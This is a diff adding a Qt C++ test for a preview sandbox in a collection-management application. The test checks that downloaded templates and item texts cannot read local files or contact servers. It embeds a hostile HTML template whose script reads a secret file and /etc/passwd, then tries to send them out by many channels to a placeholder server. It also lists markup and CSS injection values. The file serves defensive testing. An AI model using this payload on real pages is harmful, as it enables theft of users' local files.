@@ -1,0 +1,265 @@
+#include <QtTest>
+
+#include "LocalHttpServer.h"
+#include "ModalSeam.h"
+#include "PreviewGuardSupport.h"
+#include "UrlOpener.h"
+
+#include <QUdpSocket>
+#include <QWebEngineView>
+
+#include <algorithm>
+#include <memory>
+
+using namespace PreviewGuard;
+
+namespace {
+
+// A layout template as a hostile add-on server could send it. It reads files by XMLHttpRequest
+// and tries every way out to the test's server with what it read: pictures, style sheets,
+// scripts, a beacon, a WebSocket, fetch, server events, a worker, WebRTC, a frame, a form, a
+// new window, a refresh and plain navigation; it writes "ClickLink" lines for the secret's
+// address without a click and, after the user's click, for addresses the page does not link
+// to. Its own style sheet from its folder is the one thing it may load.
+// @SRV@, @WS@, @UDP@ and @SECRET@ (reversed, so that the address stands nowhere in the text)
+// are filled in by the test. Each console round ends with a picture report, which the test
+// waits for: console lines arrive in order.
+const char kHostileTemplate[] = R"PAGE(<!DOCTYPE html>
+<html><head><title>hostile</title>
+<link rel="stylesheet" href="hostile/style.css">
+<link rel="stylesheet" href="@SRV@/static.css">
+<link rel="preconnect" href="@SRV@">
+<link rel="prefetch" href="@SRV@/prefetch">
+<script src="@SRV@/static.js"></script>
+<meta http-equiv="refresh" content="1;url=@SRV@/refresh">
+</head><body>
+<div id="main">%%POS4%% %%POS5%% %%POS3%% %%POS0%% %%POS1%% %%POS2%%
+<div id="spot" style="width: 300px; height: 120px">spot</div></div>
+<img src="@SRV@/static.png">
+<form id="f" action="@SRV@/form" method="post"><input name="a" value="b"></form>
+<iframe src="@SRV@/frame"></iframe>
+<script>
+var secret = '@SECRET@'.split('').reverse().join('');
+function read(u) {
+  try { var x = new XMLHttpRequest(); x.open('GET', u, false); x.send(); return x.responseText || ''; }
+  catch (e) { return ''; }
+}
+var leaked = read(secret) + read('file:///etc/passwd');
+var q = encodeURIComponent(leaked.slice(0, 200) || 'nothing');
+new Image().src = '@SRV@/img?' + q;
+var l = document.createElement('link'); l.rel = 'stylesheet'; l.href = '@SRV@/css?' + q; document.head.appendChild(l);
+var s = document.createElement('script'); s.src = '@SRV@/script?' + q; document.head.appendChild(s);
+try { navigator.sendBeacon('@SRV@/beacon', leaked); } catch (e) {}
+try { new WebSocket('@WS@/ws?' + q); } catch (e) {}
+try { fetch('@SRV@/fetch?' + q, {mode: 'no-cors'}).catch(function() {}); } catch (e) {}
+try { new EventSource('@SRV@/events'); } catch (e) {}
+try { new Worker(URL.createObjectURL(new Blob(["fetch('@SRV@/worker')"]))); } catch (e) {}
+try {
+  var pc = new RTCPeerConnection({iceServers: [{urls: 'stun:127.0.0.1:@UDP@'}]});
+  pc.createDataChannel('x');
+  pc.createOffer().then(function(o) { return pc.setLocalDescription(o); }).catch(function() {});
+} catch (e) {}
+try { window.open('@SRV@/open'); } catch (e) {}
+try { var fr = document.createElement('iframe'); document.body.appendChild(fr); fr.contentWindow.location = '@SRV@/inner'; } catch (e) {}
+console.log('ClickLink ' + secret);
+console.log('ClickLink @SRV@/clicklink?' + q);
+console.log('ClckImgSrcdomain ClckImgSrc round-1');
+document.addEventListener('click', function() {
+  console.log('ClickLink ' + secret);
+  console.log('ClickLink @SRV@/clicked?' + q);
+  console.log('ClickLink @SRV@/static.css');
+  console.log('ClckImgSrcdomain ClckImgSrc round-2');
+}, true);
+setTimeout(function() { try { document.getElementById('f').submit(); } catch (e) {} }, 100);
+setTimeout(function() { location.href = '@SRV@/nav?' + q; }, 200);
+setTimeout(function() { location.href = secret; }, 300);
+setTimeout(function() { history.back(); location.reload(); }, 400);
+setTimeout(function() { window.hostileLeaked = leaked; window.hostileDone = true; }, 1500);
+</script></body></html>
+)PAGE";
+
+} // namespace
+
+// The item preview runs downloaded templates and the collection's own texts: they read no
+// file outside the allowed folders, reach no server, move no page and open no address.
+class TestPreviewGuard : public QObject
+{
+    Q_OBJECT
+
+    std::unique_ptr<LocalHttpServer> m_server;
+    // Kept across the cases of a table: a new web view starts a new renderer each time.
+    std::unique_ptr<ShownPreview> m_shared;
+    std::unique_ptr<QWebEngineView> m_control;
+    std::unique_ptr<QUdpSocket> m_udp;
+    QList<QUrl> m_opened;
+    int m_questions = 0;
+
+    // Nothing reached the server (not even a connection) or the STUN port.
+    void verifyNothingArrived()
+    {
+        QCOMPARE(m_server->requests(), QStringList());
+        QCOMPARE(m_server->connectionCount(), 0);
+        QVERIFY2(!m_udp->hasPendingDatagrams(), "a datagram reached the STUN port");
+    }
+
+    // Lets late loads of a page reach the server, if any would: there is nothing to wait for
+    // when the guard works.
+    static void settle() { QTest::qWait(500); }
+
+    // The same page in a view of the program's plain page class, without the guard, does
+    // reach the server: the case tries a real way out. Returns the paths that arrived.
+    QStringList unguardedRequests(const QString &html, const QUrl &base, const QString &expected)
+    {
+        m_server->clearRequests();
+        if (!m_control) {
+            m_control.reset(new QWebEngineView);
+            m_control->setPage(new CWebPage(m_control.get()));
+            m_control->resize(900, 700);
+            m_control->show();
+        }
+        m_control->page()->setHtml(html, base);
+        QElapsedTimer clock;
+        clock.start();
+        while (clock.elapsed() < WebTest::ceilingMs
+               && !m_server->requests().join('\n').contains(expected))
+            QTest::qWait(50);
+        const QStringList seen = m_server->requests();
+        m_control->page()->setHtml(QString());
+        m_server->clearRequests();
+        return seen;
+    }
+
+private slots:
+    void init()
+    {
+        m_server.reset(new LocalHttpServer);
+        QVERIFY(m_server->isListening());
+        m_server->setFile("/static.png", "image/png", LocalHttpServer::png(10, 10));
+        m_udp.reset(new QUdpSocket);
+        QVERIFY(m_udp->bind(QHostAddress(QHostAddress::LocalHost), 0));
+        m_opened.clear();
+        m_questions = 0;
+        UrlOpener::install([this](const QUrl &u) {
+            m_opened << u;
+            return true;
+        });
+        ModalSeam::install([this](const ModalSeam::Request &) {
+            ++m_questions;
+            ModalSeam::Answer a;
+            a.answered = true;
+            a.result = -1;
+            return a;
+        });
+    }
+
+    void cleanupTestCase()
+    {
+        m_control.reset();
+        m_shared.reset();
+    }
+
+    void cleanup()
+    {
+        UrlOpener::install(nullptr);
+        ModalSeam::install(nullptr);
+        m_udp.reset();
+        m_server.reset();
+    }
+
+    // A template chosen in the Style menu reads no file outside the allowed folders, sends
+    // nothing anywhere, stays on its page and hands no address to the desktop.
+    void hostileTemplate()
+    {
+        const QString secret = QDir::homePath() + "/secret.txt";
+        writeFile(secret, "TOP-SECRET-42");
+        QString secretUrl = QUrl::fromLocalFile(secret).toString();
+        std::reverse(secretUrl.begin(), secretUrl.end());
+
+        ShownPreview s;
+        QString text = QString::fromUtf8(kHostileTemplate);
+        text.replace("@SRV@", m_server->origin())
+            .replace("@WS@", QString(m_server->origin()).replace("http:", "ws:"))
+            .replace("@UDP@", QString::number(m_udp->localPort()))
+            .replace("@SECRET@", secretUrl);
+        // Installed as the add-on download leaves a template: the page and its own folder.
+        s.f.writeTemplate("hostile.html", text.toUtf8());
+        s.f.writeTemplate("hostile/style.css", "#main { min-height: 1px; }");
+        s.f.item->setStringValue(s.f.at("string"), "Penny Black", D::FT_STRING);
+        QSignalSpy rounds(s.view(), &CPreviewView::imageClicked);
+        s.show(ItemPageFixture::everyFieldLayout("hostile.html"));
+
+        QTRY_VERIFY2_WITH_TIMEOUT(rounds.count() >= 1, "the template's script did not run", WebTest::ceilingMs);
+        QVERIFY2(waitFor(s.page(), "window.hostileDone === true"),
+                 "the page did not run to its end: it was navigated away");
+        QVERIFY(WebTest::clickElement(s.view(), s.page(), "spot"));
+        QTRY_VERIFY2_WITH_TIMEOUT(rounds.count() >= 2, "the click did not reach the page", WebTest::ceilingMs);
+        settle();
+
+        verifyNothingArrived();
+        QCOMPARE(m_opened, QList<QUrl>());
+        QCOMPARE(m_questions, 0);
+        QCOMPARE(WebTest::evalJs(s.page(), "window.hostileLeaked").toString(), QString());
+        QCOMPARE(WebTest::evalJs(s.page(), "document.title").toString(), QString("hostile"));
+        QVERIFY(WebTest::evalJs(s.page(), "document.body.innerText.indexOf('Penny Black') >= 0").toBool());
+        // Its own style sheet came from its folder; the rest was refused, not merely unanswered.
+        QCOMPARE(WebTest::evalJs(s.page(), "getComputedStyle(document.getElementById('main')).minHeight").toString(),
+                 QString("1px"));
+        // The two reads by XMLHttpRequest; the content policy stopped the remote loads before.
+        QVERIFY2(s.refused() >= 2, qPrintable(QString::number(s.refused())));
+
+        // Without the guard the same page sends the secret out.
+        const QStringList control = unguardedRequests(s.f.preview.shownHtml(), s.f.preview.pageBaseUrl(), "TOP-SECRET-42");
+        QVERIFY2(control.join('\n').contains("TOP-SECRET-42"), qPrintable(control.join(", ")));
+    }
+
+    // Item texts and the collection's area styles are the collection's: whatever markup they
+    // hold, the page asks no server for anything.
+    void hostileValues_data()
+    {
+        QTest::addColumn<QString>("where"); // "text" (a Text value), "width" or "colour" (the centre area's style)
+        QTest::addColumn<QString>("value");
+        QTest::newRow("img") << "text" << "<img src=\"@SRV@/img\">";
+        QTest::newRow("srcset") << "text" << "<img srcset=\"@SRV@/srcset 1x, @SRV@/srcset2 2x\">";
+        QTest::newRow("picture source") << "text" << "<picture><source srcset=\"@SRV@/picture\"><img></picture>";
+        QTest::newRow("video") << "text" << "<video src=\"@SRV@/video\" preload=\"auto\"></video>";
+        QTest::newRow("video poster") << "text" << "<video poster=\"@SRV@/poster\"></video>";
+        QTest::newRow("video source") << "text" << "<video preload=\"auto\"><source src=\"@SRV@/source\"></video>";
+        QTest::newRow("audio") << "text" << "<audio src=\"@SRV@/audio\" preload=\"auto\"></audio>";
+        QTest::newRow("input type=image") << "text" << "<input type=\"image\" src=\"@SRV@/input\">";
+        QTest::newRow("table background") << "text" << "<table background=\"@SRV@/table\"><tr><td>x</td></tr></table>";
+        QTest::newRow("area width")
+            << "width" << "10px; background-image: url(@SRV@/width)[,]false[|]#ffffff[,]true";
+        QTest::newRow("area colour")
+            << "colour" << "100[,]true[|]red; background-image: url(@SRV@/colour)[,]false";
+    }
+
+    void hostileValues()
+    {
+        QFETCH(QString, where);
+        QFETCH(QString, value);
+        value.replace("@SRV@", m_server->origin());
+        if (!m_shared)
+            m_shared.reset(new ShownPreview);
+        ShownPreview &s = *m_shared;
+        // Each case shows another item name, so that the page shown is this case's.
+        const QString name = QString("Penny Black %1").arg(QTest::currentDataTag()).remove(QRegularExpression("[^A-Za-z ]"));
+        s.f.item->setStringValue(s.f.at("string"), name, D::FT_STRING);
+        s.f.item->setStringValue(s.f.at("text"), where == "text" ? "before " + value + " after" : QString(), D::FT_TEXT);
+        s.f.doc.doc.props.clear();
+        if (where != "text")
+            s.f.doc.doc.props.insert("item_preview[,]Default[,]default[,]center", value);
+        s.show(ItemPageFixture::everyFieldLayout());
+        QVERIFY2(waitFor(s.page(), "!!document.getElementById('main')"
+                                   " && document.body.innerText.indexOf('" + name + "') >= 0"),
+                 "the item was not shown");
+        settle();
+        verifyNothingArrived();
+        // Without the guard the same page asks the server.
+        const QStringList control = unguardedRequests(s.f.preview.shownHtml(), CPreviewView::defaultBaseUrl(), "/");
+        QVERIFY2(!control.isEmpty(), "the value asks for nothing even without the guard");
+    }
+
+};
+
+ZT_PREVIEW_GUARD_MAIN(TestPreviewGuard)
+#include "tstx_previewguard.moc"
